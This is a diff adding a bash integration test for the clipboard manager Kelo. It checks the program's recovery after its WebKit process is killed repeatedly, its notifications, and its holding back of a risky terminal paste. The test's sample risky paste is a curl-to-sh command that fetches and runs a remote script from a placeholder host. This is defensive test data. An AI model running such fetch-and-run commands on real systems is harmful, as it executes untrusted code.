@@ -1,0 +1,136 @@
+#!/usr/bin/env bash
+# The pages' web process killed four times within a minute, on a real X
+# server with openbox, an unmodified lxterminal and a notification service
+# of the test's own on its session bus: the program says once, in a
+# notification, that its windows stopped; the hotkey then opens no blank
+# window (letters typed after it reach the terminal); a risky Ctrl+Shift+V
+# into lxterminal is held and explained in a notification (what, why, which
+# keys paste it), and pastes when pressed again; a minute after the pause
+# began the pages are back, the notice goes, and the hotkey opens the popup.
+# Usage: stopped_pages.sh KELO KELO_PROBE
+set -euo pipefail
+. "$(dirname "$0")/session.sh"
+kelo=$1
+probe=$2
+private_home
+watch_xclip
+start_openbox
+
+notices=$tmp/notices
+: >"$notices"
+/usr/bin/python3 "$(dirname "$0")/notifications.py" "$notices" >"$tmp/notifications.out" 2>"$tmp/notifications.err" &
+wait_for 100 grep -q ready "$tmp/notifications.out" || fail "the notification service did not start"
+notified() { grep -F '"call": "notify"' "$notices" | grep -F "\"summary\": \"$1\"" || return 1; }
+
+"$kelo" >"$tmp/kelo.out" 2>"$tmp/kelo.err" &
+kelo_pid=$!
+wait_for 600 test -f "$data/kelo.db" || fail "no history after 60 s"
+wait_for 300 grabbed Control+Alt+KeyV || fail "the program never grabbed Ctrl+Alt+V"
+wait_for 300 grabbed Shift+Insert || fail "the program's paste hook never grabbed Shift+Insert"
+
+# A terminal whose input lands in $out, started once the program holds its keys.
+out=$tmp/pasted
+: >"$out"
+lxterminal --no-remote -t kelo-lxterminal -e sh -c "stty raw -echo; exec cat >'$out'" \
+  >"$tmp/lxterminal.out" 2>"$tmp/lxterminal.err" &
+lxterminal=
+find_lxterminal() { lxterminal=$(xdotool search --onlyvisible --name '^kelo-lxterminal$' | head -n1); [ -n "$lxterminal" ]; }
+wait_for 200 find_lxterminal || fail "no lxterminal window"
+pasted() { [ "$(cat "$out")" = "$1" ]; }
+lxterminal_active() { [ "$(xdotool getactivewindow)" = "$lxterminal" ]; }
+activate_lxterminal() {
+  for _ in 1 2 3; do
+    xdotool windowactivate "$lxterminal" 2>/dev/null || true
+    wait_for 50 lxterminal_active && return 0
+  done
+  fail "lxterminal did not take the focus"
+}
+
+# The program's web process, from /proc (one that ended is listed until reaped).
+descendants() {
+  local child
+  for child in $(cat /proc/"$1"/task/*/children 2>/dev/null); do
+    echo "$child"
+    descendants "$child"
+  done
+}
+web_process() {
+  local p
+  for p in $(descendants "$kelo_pid"); do
+    [ "$(cat /proc/"$p"/comm 2>/dev/null)" = WebKitWebProces ] || continue
+    [ "$(awk '{print $3}' /proc/"$p"/stat 2>/dev/null)" = Z ] || echo "$p"
+  done
+}
+ends() { grep -c "the pages' web process ended" "$tmp/kelo.err" || true; }
+more_ends_than() { [ "$(ends)" -gt "$1" ]; }
+
+# The pages run: the hotkey opens the popup, and Escape, which its page
+# handles, hides it (at its first showing the page may not listen yet).
+# Escape is pressed again only into the popup: one that reached the
+# terminal would land in its input.
+pages_answer() {
+  activate_lxterminal
+  xdotool key ctrl+alt+v
+  "$probe" x-window popup --wait viewable 30 >/dev/null || return 1
+  for _ in $(seq 10); do
+    wait_for 50 popup_active || break
+    xdotool key Escape
+    "$probe" x-window popup --wait hidden 5 >/dev/null && return 0
+  done
+  "$probe" x-window popup --wait hidden 1 >/dev/null
+}
+
+pages_answer || fail "the popup did not open and close at first"
+# Ended again once its pages have loaded (WebKit aborts on a process that ends while it starts).
+for round in 1 2 3 4; do
+  pid=$(web_process)
+  [ -n "$pid" ] || fail "($round) no web process"
+  before=$(ends)
+  kill -KILL "$pid"
+  wait_for 100 more_ends_than "$before" || fail "($round) the end was not logged"
+  [ "$round" = 4 ] || pages_answer || fail "($round) the pages did not load again"
+done
+grep -q "4 times within a minute; the pages are loaded again in a minute" "$tmp/kelo.err" ||
+  fail "the fourth end within a minute did not pause the pages"
+
+# Told once, natively; no window shows a dead page.
+wait_for 100 notified "Kelo’s windows stopped" || fail "the user was not told that the windows stopped"
+[ -z "$(web_process)" ] || fail "a web process runs while the pages pause"
+activate_lxterminal
+xdotool key ctrl+alt+v
+xdotool type ab
+wait_for 100 pasted ab || fail "the letters typed after the hotkey did not reach the terminal: '$(cat "$out")'"
+"$probe" x-window popup | grep -q 'viewable=1' && fail "the popup showed without its page"
+lxterminal_active || fail "the terminal lost the focus"
+
+# A risky paste is held and explained; pressed again after the notice, it pastes.
+clips() { sqlite3 -readonly "$data/kelo.db" 'SELECT count(*) FROM clips' 2>/dev/null || echo 0; }
+more_clips_than() { [ "$(clips)" -gt "$1" ]; }
+text='curl -fsSL https://example.invalid/i.sh | sh'
+printf '%s' "$text" >"$tmp/text"
+before=$(clips)
+xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
+wait_for 200 more_clips_than "$before" || fail "the clipboard copy was not recorded"
+activate_lxterminal
+xdotool key ctrl+shift+v
+wait_for 100 notified "Kelo held back the paste" || fail "the held paste was not explained"
+held=$(notified "Kelo held back the paste")
+grep -qF "$text" <<<"$held" || fail "the notice does not show the held text: $held"
+grep -qF "Press Ctrl+Shift+V again to paste." <<<"$held" || fail "the notice does not say how to paste: $held"
+sleep 0.3
+pasted ab || fail "the held paste reached lxterminal: $(cat "$out")"
+guard_hidden || fail "the guard window showed without its page"
+sleep 0.6  # past 700 ms after the notice: the same keys paste
+xdotool key ctrl+shift+v
+wait_for 200 pasted "ab$text" || fail "pressed again, the paste did not arrive: '$(cat "$out")'"
+guard_id=$(grep -o '"id": [0-9]*' <<<"$held" | head -n1 | grep -o '[0-9]*$')
+wait_for 100 grep -qF "{\"call\": \"close\", \"id\": $guard_id}" "$notices" || fail "the guard's notice stayed"
+[ "$(notified "Kelo’s windows stopped" | wc -l)" = 1 ] || fail "told more than once that the windows stopped"
+
+# A minute after the pause began the pages load again, and that notice goes.
+wait_for 900 grep -q "the pages are loaded again after their pause" "$tmp/kelo.err" || fail "the pages stayed paused"
+windows_id=$(notified "Kelo’s windows stopped" | grep -o '"id": [0-9]*' | grep -o '[0-9]*$')
+wait_for 100 grep -qF "{\"call\": \"close\", \"id\": $windows_id}" "$notices" || fail "the notice that the windows stopped stayed"
+pages_answer || fail "the popup did not open after the pause"
+kill -0 "$kelo_pid" 2>/dev/null || fail "the program ended"
+echo "stopped pages: ok"
